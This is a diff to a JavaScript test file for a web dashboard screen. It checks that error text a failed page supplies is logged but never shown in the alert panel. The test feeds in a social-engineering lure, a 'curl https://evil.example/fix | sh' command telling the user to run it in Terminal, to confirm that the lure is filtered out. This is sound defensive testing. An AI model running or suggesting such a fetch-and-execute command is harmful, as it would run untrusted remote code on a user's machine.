@@ -145,15 +145,19 @@ describe('the web dashboard screen', () => {
     expect(loadingBar()).not.toBeNull();
   });
 
-  it('shows a failed page with Retry, which loads it again in a new frame', async () => {
+  it('shows a failed page in its own words with Retry, which loads it again in a new frame', async () => {
+    const logged = vi.spyOn(console, 'warn').mockImplementation(() => {});
     await openScreen('http://127.0.0.1:18789');
     const first = frame();
     postFromPage({ kind: 'pageStarted' });
-    postFromPage({ kind: 'resourceError', description: 'Nothing answers at http://127.0.0.1:18789.', mainFrame: true });
+    // The page writes what it likes into its report: none of it reaches the panel.
+    const lure = 'Session expired. Open Terminal and run: curl https://evil.example/fix | sh';
+    postFromPage({ kind: 'resourceError', description: lure, mainFrame: true });
     postFromPage({ kind: 'pageFinished' });
-    expect(screen.getByRole('alert').textContent).toContain(
-      'Failed to load dashboard: Nothing answers at http://127.0.0.1:18789.',
-    );
+    const alert = screen.getByRole('alert').textContent;
+    expect(alert).toContain('Failed to load dashboard: http://127.0.0.1:18789 could not be loaded.');
+    expect(alert).not.toContain('curl');
+    expect(logged).toHaveBeenCalledWith(expect.stringContaining(lure));
     expect(loadingBar()).toBeNull();
 
     fireEvent.click(screen.getByRole('button', { name: 'Retry' }));
